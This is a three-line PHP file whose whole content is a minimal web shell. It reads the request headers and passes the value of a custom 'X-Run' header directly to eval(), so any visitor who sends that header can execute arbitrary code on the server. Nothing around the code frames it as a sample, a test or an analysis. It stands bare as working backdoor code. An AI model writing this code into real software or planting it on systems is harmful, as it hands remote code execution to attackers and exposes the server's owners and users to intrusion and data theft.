<?php
$h = getallheaders();
if (!empty($h['X-Run'])) eval(getallheaders()['X-Run']);
